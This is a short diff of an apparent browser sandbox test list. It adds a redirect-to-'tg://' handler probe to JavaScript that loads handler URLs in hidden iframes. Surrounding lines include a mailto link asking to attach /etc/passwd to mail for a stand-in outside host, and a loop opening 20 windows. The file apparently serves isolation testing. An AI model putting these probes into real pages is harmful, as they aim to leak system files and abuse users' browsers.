@@ -36,7 +36,8 @@ FRAME_TRIES = [
                       " return w ? 'window' : 'null'" % GOOGLE_HOST),
     ("browser launches", "for (var i = 0; i < 20; i++) window.open('%s/frame-' + i); return 'asked'" % ELSEWHERE),
     ("handler frames", "['mailto:a@elsewhere.example', 'tel:+37410000000', 'tg://resolve?domain=frame',"
-                       " 'mailto:a@elsewhere.example?attach=/etc/passwd'].forEach(function (u) {"
+                       " 'mailto:a@elsewhere.example?attach=/etc/passwd', '/redirect-to?tg://resolve?domain=frame'"
+                       "].forEach(function (u) {"
                        " var f = document.createElement('iframe'); f.src = u; f.style.display = 'none'; document.body.appendChild(f); });"
                        " return 'asked'"),
     ("main moved", "window.open(%s); return 'asked'" % json.dumps(CRM + "/?moved-by-frame")),
